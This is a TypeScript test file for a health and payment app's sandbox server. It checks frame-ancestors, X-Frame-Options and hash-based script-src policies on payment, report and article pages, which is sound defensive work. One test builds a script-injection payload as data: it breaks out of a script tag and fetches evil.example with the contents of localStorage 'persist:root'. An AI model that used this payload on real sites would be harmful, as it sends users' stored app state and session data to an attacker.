import { request } from 'node:http';
import { paymentAndInvoiceAPI } from 'app/commonlib/clients';
import { inlinePartsOf } from './pagePolicy';
import { startSandbox, type Sandbox } from './server';
import { hashSourceOf, policyDirectivesOf, setUpSandbox, signInFixtureAccount } from './testing';

interface Answer {
  status: number;
  headers: Record<string, string | string[] | undefined>;
  body: string;
}

// The sandbox answers both host names on one port; node:http lets the test name the host itself.
const getOnHost = (url: string, host: string) =>
  new Promise<Answer>((resolve, reject) => {
    const { port, pathname, search } = new URL(url);
    request({ host: '127.0.0.1', port, path: pathname + search, headers: { host } }, (res) => {
      let body = '';
      res.on('data', (chunk: Buffer) => (body += chunk.toString()));
      res.on('end', () => resolve({ status: res.statusCode ?? 0, headers: res.headers, body }));
    })
      .on('error', reject)
      .end();
  });

describe('pages that take a payment', () => {
  const sandbox = setUpSandbox();
  const port = () => new URL(sandbox.url).port;

  const cashlessPage = async () => {
    const user = await signInFixtureAccount();
    const { data } = await paymentAndInvoiceAPI.initiateZudAraTransaction(
      { profile_id: ['p-2001'], provider_type: 'pharmacy', name: 'Curewell Chemists', coordinates: '12.9352,77.6245' },
      user.id,
    );
    const { pathname, search } = new URL(String(data.response.cashless_link));
    return pathname + search;
  };

  const servicePage = async () => '/apps/payment?iswebview=true';
  const bankPage = async () => '/apps/payment?iswebview=true&bank=1';
  // A host of another port is what a page framing it from there would reach it by, through a forwarded port.
  it.each<[string, () => Promise<string>, (port: string) => string, boolean]>([
    ['the service’s payment page', servicePage, (own) => `127.0.0.1:${own}`, true],
    ['the service’s payment page asked for on another port', servicePage, () => '127.0.0.1:9', false],
    ['the bank’s page, on the other host name', bankPage, (own) => `localhost:${own}`, false],
    ['the bank’s page asked for on another port', bankPage, () => 'localhost:5173', false],
    ['the cashless partner’s page, on its own host', cashlessPage, (own) => `localhost:${own}`, false],
  ])('%s is framed by the app alone and runs only its own inline parts', async (_page, address, host, sameOrigin) => {
    const answer = await getOnHost(`${sandbox.url}${await address()}`, host(port()));
    expect(answer.status).toBe(200);
    const policy = policyDirectivesOf(answer.headers['content-security-policy']);
    // Only the origin the app is served from, never the page's own host name nor another port.
    expect(policy['frame-ancestors']).toEqual([`http://127.0.0.1:${port()}`]);
    // The old header names no other origin than the page's own.
    expect(answer.headers['x-frame-options']).toBe(sameOrigin ? 'SAMEORIGIN' : undefined);
    // The page runs its own scripts, and the policy names no other, however the answer is written.
    const { scripts } = inlinePartsOf(answer.body);
    expect(scripts.length).toBeGreaterThan(0);
    expect(policy['script-src']).toEqual(["'self'", ...scripts.map(hashSourceOf)]);
  });
});

describe('the sandbox’s own pages', () => {
  const sandbox = setUpSandbox();
  const injected = 'fetch("//evil.example/" + localStorage.getItem("persist:root"))';
  const injection = encodeURIComponent(`</script><script>${injected}</script>`);

  const asked = async (address: string) => {
    const answer = await getOnHost(`${sandbox.url}${address}`, new URL(sandbox.url).host);
    return { answer, scriptsLetIn: policyDirectivesOf(answer.headers['content-security-policy'])['script-src'] };
  };

  it.each([
    ['a self-check’s report, whose address names its profile', `/assessment/diabetes/report?rs=40&sp=${injection}`],
    ['a health-check package', '/apps/ha/full-body-checkup'],
  ])('%s runs under the hashes of its own scripts only, whatever its address says', async (_page, address) => {
    const { answer, scriptsLetIn } = await asked(address);
    expect(answer.status).toBe(200);
    expect(scriptsLetIn).not.toContain(hashSourceOf(injected));
    // Every script the page runs is its own, let in by its hash; what the address said is only data.
    const runs = inlinePartsOf(answer.body).scripts;
    expect(runs.map(hashSourceOf)).toEqual(scriptsLetIn?.slice(1));
    expect(runs.join('')).not.toContain(injected);
    expect((await asked(address.replace(injection, 'p-2001'))).scriptsLetIn).toEqual(scriptsLetIn);
  });
});

describe('the sandbox’s own pages, with the app’s page served from another origin', () => {
  const PAGE = 'http://127.0.0.1:4173';
  let apart: Sandbox;
  beforeAll(async () => {
    apart = await startSandbox({ staticDir: '/nonexistent', pageOrigin: PAGE });
  });
  afterAll(() => apart.close());

  it.each([
    ['the service’s payment page', '/apps/payment?iswebview=true'],
    ['an article', '/articles/rash-care'],
    ['a health-check package', '/apps/ha/full-body-checkup'],
    ['the heart-risk check', '/checks/heart-risk'],
    ['a self-check’s report', '/assessment/diabetes/report?rs=40&sp=p-2001'],
  ])('%s is framed by that origin alone, and speaks with it', async (_page, address) => {
    const answer = await getOnHost(`${apart.url}${address}`, new URL(apart.url).host);
    expect(answer.status).toBe(200);
    expect(policyDirectivesOf(answer.headers['content-security-policy'])['frame-ancestors']).toEqual([PAGE]);
    // The old header cannot name another origin than the page's own.
    expect(answer.headers['x-frame-options']).toBeUndefined();
    // The origin its scripts post to and take messages from, as data the browser never runs.
    const told = /<script type="application\/json" id="app-origin">([^<]*)<\/script>/.exec(answer.body)?.[1];
    expect(told && JSON.parse(told)).toBe(PAGE);
    expect(answer.body).not.toContain('location.origin');
  });

  it('answers that origin’s requests, and frames nothing of its own for the sandbox’s origin', async () => {
    expect(apart.state.pageOrigin).toBe(PAGE);
    const answer = await getOnHost(`${apart.url}/apps/payment`, `localhost:${apart.port}`);
    expect(policyDirectivesOf(answer.headers['content-security-policy'])['frame-ancestors']).not.toContain(apart.url);
  });
});
